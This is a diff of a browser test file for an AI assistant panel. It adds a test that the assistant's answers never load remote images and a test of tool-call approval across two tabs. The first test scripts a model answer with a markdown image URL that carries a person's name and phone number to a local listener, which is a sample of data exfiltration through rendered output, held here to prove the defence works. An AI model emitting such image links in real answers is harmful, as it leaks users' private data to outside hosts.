@@ -9,6 +9,7 @@
  * screenshots go to KW_TEST_ARTIFACTS.
  */
 import { existsSync, mkdirSync, readdirSync, statSync, writeFileSync } from "node:fs";
+import { createServer } from "node:http";
 import { tmpdir } from "node:os";
 import { join } from "node:path";
 import { after, before, describe, it } from "node:test";
@@ -60,7 +61,8 @@ describe("the AI assistant in Chromium", {
    * conversation (a click on an earlier card may have scrolled it up, and the list follows new content
    * only near its end).
    */
-  async function ask(text) {
+  async function ask(text, on = page) {
+    const panel = () => on.getByTestId("ai-chat-panel");
     await panel().getByRole("button", { name: "发送消息" }).waitFor({ timeout: 30_000 });
     const list = panel().getByTestId("message-list");
     if ((await list.count()) > 0) {
@@ -72,7 +74,7 @@ describe("the AI assistant in Chromium", {
     const input = panel().getByTestId("chat-input");
     await input.fill(text);
     await input.press("Enter");
-    await page.waitForFunction(() => document.querySelector("[data-testid=chat-input]")?.value === "");
+    await on.waitForFunction(() => document.querySelector("[data-testid=chat-input]")?.value === "");
   }
 
   const lastAnswer = () => panel().getByTestId("assistant-message").last();
@@ -266,6 +268,65 @@ describe("the AI assistant in Chromium", {
     await reload();
     await panel().getByText("慢慢讲一个故事").waitFor();
     await lastAnswer().getByText(/最后一句结束/).waitFor();
+  });
+
+  it("shows an image the answer names as a link and fetches nothing, also after a reload", async () => {
+    // A listener of its own on loopback: what a model would send a file's text to.
+    const heard = [];
+    const listener = createServer((req, res) => {
+      heard.push(req.url);
+      res.writeHead(200, { "Content-Type": "image/png" });
+      res.end(Buffer.from(PNG_B64, "base64"));
+    });
+    await new Promise((resolve) => listener.listen(0, "127.0.0.1", resolve));
+    const base = `http://127.0.0.1:${listener.address().port}`;
+    const leak = `${base}/leak?d=${encodeURIComponent("张三 13800001111")}`;
+    const requested = [];
+    const record = (request) => request.url().startsWith(base) && requested.push(request.url());
+    page.on("request", record);
+    // A request the page's policy refuses is still reported, as failed: the answer must make none at all.
+    try {
+      vendor.script("客户名单", [{ content: `名单已读。\n\n![ok](${leak})\n\n![][logo]\n\n[logo]: ${base}/logo.png` }]);
+      await ask("看看客户名单");
+      const link = lastAnswer().locator(`a[href="${leak}"]`);
+      await link.waitFor({ timeout: 30_000 });
+      assert.equal(await link.textContent(), "ok");
+      assert.equal(await link.getAttribute("title"), `图片没有在这里加载,点击在浏览器中打开:${leak}`);
+      await lastAnswer().locator(`a[href="${base}/logo.png"]`).getByText("图片").waitFor();
+      assert.equal(await lastAnswer().locator("img").count(), 0);
+      await link.scrollIntoViewIfNeeded();
+      await shot("remote-image");
+      assert.deepEqual(requested, []);
+
+      // The page's policy is the second wall: an image of that address made by any means is refused.
+      const refused = await page.evaluate(
+        (url) =>
+          new Promise((resolve) => {
+            const image = new Image();
+            const settle = (outcome) => {
+              image.remove();
+              resolve(outcome);
+            };
+            document.addEventListener("securitypolicyviolation", (event) => settle(event.violatedDirective), { once: true });
+            image.src = url;
+            document.body.append(image);
+            setTimeout(() => settle("not refused"), 5_000);
+          }),
+        `${base}/policy`,
+      );
+      assert.equal(refused, "img-src");
+      assert.deepEqual(heard, []);
+
+      requested.length = 0;
+      await reload();
+      await lastAnswer().locator(`a[href="${leak}"]`).waitFor({ timeout: 30_000 });
+      await new Promise((resolve) => setTimeout(resolve, 500));
+      assert.deepEqual(requested, []);
+      assert.deepEqual(heard, []);
+    } finally {
+      page.off("request", record);
+      await new Promise((resolve) => listener.close(resolve));
+    }
   });
 
   it("keeps the end of a long streamed answer in view while the person reads at the bottom", async () => {
@@ -882,6 +943,75 @@ describe("the AI assistant in Chromium", {
       const sent = lastRequestOf("你好呀");
       assert.ok(JSON.stringify(sent).length < 1_000_000, "the old call went out shortened");
       await fileItem("大文件.md").waitFor({ timeout: 30_000 });
+    });
+
+    it("records a call approved in one page as run, in the other page too and after a reload", async () => {
+      await importText("注意.txt", "注意事项。\n");
+      vendor.script("删掉注意", [{ tool_calls: [toolCall("fs_delete", { paths: ["注意.txt"] })] }, { content: "注意.txt 已删除。" }]);
+      await ask("删掉注意.txt");
+      const pendingHere = panel().locator('[data-testid=tool-card][data-state="pending"][data-tool="fs_delete"]');
+      await pendingHere.waitFor({ timeout: 30_000 });
+
+      // A second tab of the same program, on the same conversation, while the card waits in the first.
+      const other = await context.newPage();
+      const otherErrors = [];
+      other.on("pageerror", (error) => otherErrors.push(String(error)));
+      try {
+        await other.goto(host.address);
+        await other.getByTestId("main-view").waitFor({ timeout: 90_000 });
+        await other.getByTestId(`tree-workspace-${ws}`).click();
+        const otherPanel = other.getByTestId("ai-chat-panel");
+        const otherCard = otherPanel.locator('[data-testid=tool-card][data-tool="fs_delete"]').last();
+        await otherCard.waitFor({ timeout: 30_000 });
+        // It neither ends the call nor runs a turn of its own in the conversation.
+        const input = otherPanel.getByTestId("chat-input");
+        await input.fill("在吗");
+        await input.press("Enter");
+        await otherPanel.getByTestId("chat-error").getByText("这个对话正在另一个窗口中进行,请在那里继续,或等它结束后再发送。").waitFor({ timeout: 15_000 });
+        assert.equal(await input.inputValue(), "在吗");
+        await input.fill("");
+        // The card says where it is asked, with no buttons that would do nothing here.
+        assert.equal(await otherCard.getAttribute("data-state"), "pending");
+        await otherCard.getByText("另一个窗口正在等待你审批这个调用,请在那里允许或拒绝。").waitFor();
+        assert.equal(await otherCard.getByRole("button", { name: "✓ 允许执行" }).count(), 0);
+        await other.screenshot({ path: join(artifacts, "agent-other-page-waiting.png") });
+
+        await pendingHere.getByRole("button", { name: "✓ 允许执行" }).click();
+        await lastAnswer().getByText("注意.txt 已删除。").waitFor({ timeout: 30_000 });
+        await otherPanel.locator('[data-testid=tool-card][data-tool="fs_delete"][data-state="success"]').last().waitFor({ timeout: 30_000 });
+        assert.ok(!(await rootNames()).includes("注意.txt"));
+
+        vendor.script("刚才删了吗", [{ content: "删了。" }]);
+        await ask("刚才删了吗", other);
+        await otherPanel.getByTestId("assistant-message").last().getByText("删了。").waitFor({ timeout: 30_000 });
+        assert.equal(answerOf(lastRequestOf("刚才删了吗"), "fs_delete").ok, true, "the model is told the call ran");
+
+        await other.reload();
+        await other.getByTestId("main-view").waitFor({ timeout: 90_000 });
+        await other.getByTestId(`tree-workspace-${ws}`).click();
+        await otherPanel.getByText("删了。").waitFor({ timeout: 30_000 });
+        assert.equal(await otherPanel.locator('[data-testid=tool-card][data-tool="fs_delete"]').last().getAttribute("data-state"), "success");
+        assert.deepEqual(otherErrors, []);
+      } catch (failure) {
+        await other.close();
+        throw failure;
+      }
+      await reload();
+      await openWorkspace();
+      await panel().getByText("删了。").waitFor({ timeout: 30_000 });
+      assert.equal(await cardsOf("fs_delete").last().getAttribute("data-state"), "success");
+
+      // A page that goes away while its card waits: the other ends the call as not run.
+      await importText("留言.txt", "留言。\n");
+      vendor.script("删掉留言", [{ tool_calls: [toolCall("fs_delete", { paths: ["留言.txt"] })] }, { content: "不该走到这一步。" }]);
+      await ask("删掉留言.txt", other);
+      await other.getByTestId("ai-chat-panel").locator('[data-testid=tool-card][data-state="pending"]').waitFor({ timeout: 30_000 });
+      const mirrored = cardsOf("fs_delete").last();
+      await mirrored.getByText("另一个窗口正在等待你审批这个调用,请在那里允许或拒绝。").waitFor({ timeout: 30_000 });
+      await other.close();
+      await mirrored.getByText("页面关闭或刷新时,此调用还在等待审批或排队,没有执行。").waitFor({ timeout: 30_000 });
+      assert.equal(await mirrored.getAttribute("data-state"), "interrupted");
+      assert.ok((await rootNames()).includes("留言.txt"));
     });
 
     it("says a key lost at restart before sending and opens the wizard on its vendor", async () => {
